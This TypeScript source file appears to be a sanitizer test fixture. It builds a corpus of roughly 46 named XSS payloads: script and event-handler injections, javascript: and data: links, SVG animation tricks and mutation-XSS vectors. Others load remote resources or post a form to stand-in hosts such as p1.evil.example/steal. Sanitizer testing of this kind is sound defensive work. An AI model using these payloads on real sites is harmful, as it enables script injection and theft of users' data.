// Markup a compromised or careless server might hand the app where it expects HTML or an SVG
// picture. Each payload names itself: its script calls window.__pwned(id), its remote
// resources live on a host of its own (p<id>.evil.example), so a leak says which one got through.

export interface Payload {
  id: number
  name: string
  html: string
}

type Make = (pwn: string, remote: string) => string

const MAKERS: Array<[name: string, make: Make]> = [
  ['script tag', (pwn) => `<p>通知</p><script>${pwn}</script>`],
  ['img onerror', (pwn) => `<img src="x" onerror="${pwn}">`],
  ['img onerror, unterminated', (pwn) => `<img src=x onerror=${pwn}//`],
  ['svg onload', (pwn) => `<svg onload="${pwn}"><rect width="1" height="1"/></svg>`],
  ['svg script', (pwn) => `<svg><script>${pwn}</script></svg>`],
  ['svg animate onbegin', (pwn) => `<svg><animate attributeName="x" dur="1s" onbegin="${pwn}"/></svg>`],
  ['svg set on an event attribute', (pwn) => `<svg><rect width="9" height="9"><set attributeName="onmouseover" to="${pwn}"/></rect></svg>`],
  ['svg animate of a link target', (pwn) => `<svg><a><animate attributeName="href" values="javascript:${pwn}"/><text x="0" y="10">點</text></a></svg>`],
  ['svg link to javascript:', (pwn) => `<svg><a xlink:href="javascript:${pwn}"><text x="0" y="10">點我</text></a></svg>`],
  ['svg foreignObject', (pwn) => `<svg><foreignObject width="9" height="9"><img src="x" onerror="${pwn}"></foreignObject></svg>`],
  ['svg remote image', (_pwn, remote) => `<svg><image href="${remote}/i.png" width="9" height="9"/></svg>`],
  ['svg use of a remote sprite', (_pwn, remote) => `<svg><use href="${remote}/s.svg#x"/></svg>`],
  ['svg filter feImage', (_pwn, remote) => `<svg><filter id="f"><feImage href="${remote}/f.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>`],
  ['svg style import', (_pwn, remote) => `<svg><style>@import url(${remote}/s.css);</style></svg>`],
  ['iframe srcdoc', (pwn) => `<iframe srcdoc="<script>parent.${pwn}</script>"></iframe>`],
  ['iframe javascript: src', (pwn) => `<iframe src="javascript:parent.${pwn}"></iframe>`],
  ['iframe remote src', (_pwn, remote) => `<iframe src="${remote}/frame"></iframe>`],
  ['link to javascript:', (pwn) => `<a href="javascript:${pwn}">點我</a>`],
  ['link to javascript:, entity-encoded', (pwn) => `<a href="&#106;ava&#x73;cript&colon;${pwn}">點我</a>`],
  ['link to a data: page', (pwn) => `<a href="data:text/html,&lt;script&gt;opener.${pwn}&lt;/script&gt;">點我</a>`],
  ['link to an app route', () => `<a href="#/pages/login/login">登錄頁</a>`],
  ['area with javascript:', (pwn) => `<img usemap="#m" src="x"><map name="m"><area shape="rect" coords="0,0,99,99" href="javascript:${pwn}"></map>`],
  ['math mtext mutation', (pwn) =>
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${pwn}&gt;">`],
  ['math style mutation', (pwn) => `<math><mi><style><img src=x onerror=${pwn}></style></mi></math>`],
  ['noscript mutation', (pwn) => `<noscript><p title="</noscript><img src=x onerror=${pwn}>"></noscript>`],
  ['template content', (pwn) => `<template><img src=x onerror=${pwn}></template><p>內容</p>`],
  ['select style mutation', (pwn) => `<select><style></select><img src=x onerror=${pwn}></style></select>`],
  ['details ontoggle', (pwn) => `<details open ontoggle="${pwn}"><summary>詳情</summary></details>`],
  ['body onload', (pwn) => `<body onload="${pwn}">`],
  ['input autofocus onfocus', (pwn) => `<input autofocus onfocus="${pwn}">`],
  ['form action', (_pwn, remote) => `<form action="${remote}/steal" method="post"><input name="q" value="1"><button>送出</button></form>`],
  ['formaction javascript:', (pwn) => `<form><button formaction="javascript:${pwn}">送出</button></form>`],
  ['css url() in style', (_pwn, remote) => `<div style="background:url(${remote}/bg.png);width:9px;height:9px">x</div>`],
  ['style element import', (_pwn, remote) => `<style>@import '${remote}/x.css'; .rich-text{background:url(${remote}/b.png)}</style><p>樣式</p>`],
  ['stylesheet link', (_pwn, remote) => `<link rel="stylesheet" href="${remote}/s.css"><p>樣式</p>`],
  ['meta refresh', (_pwn, remote) => `<meta http-equiv="refresh" content="0;url=${remote}/">`],
  ['base href', (_pwn, remote) => `<base href="${remote}/"><img src="a.png"><a href="b">相對連結</a>`],
  ['remote picture', (_pwn, remote) => `<img src="${remote}/a.png">`],
  ['srcset', (_pwn, remote) => `<img src="x" srcset="${remote}/s.png 1x, ${remote}/s2.png 2x">`],
  ['picture source', (_pwn, remote) => `<picture><source srcset="${remote}/p.png"><img src="x"></picture>`],
  ['video poster and source', (_pwn, remote) => `<video poster="${remote}/p.png" autoplay><source src="${remote}/v.mp4"></video>`],
  ['audio autoplay', (_pwn, remote) => `<audio src="${remote}/a.mp3" autoplay></audio>`],
  ['object data', (_pwn, remote) => `<object data="${remote}/x.swf"></object>`],
  ['embed src', (_pwn, remote) => `<embed src="${remote}/x">`],
  ['table background', (_pwn, remote) => `<table background="${remote}/t.png"><tr><td>表</td></tr></table>`],
  ['svg as a data: picture', (pwn) => `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${pwn}'/&gt;">`],
]

export const CORPUS: Payload[] = MAKERS.map(([name, make], i) => {
  const id = i + 1
  return { id, name, html: make(`__pwned(${id})`, `https://p${id}.evil.example`) }
})

/** The host a payload's remote resources live on. */
export const EVIL_HOST = /^p(\d+)\.evil\.example$/
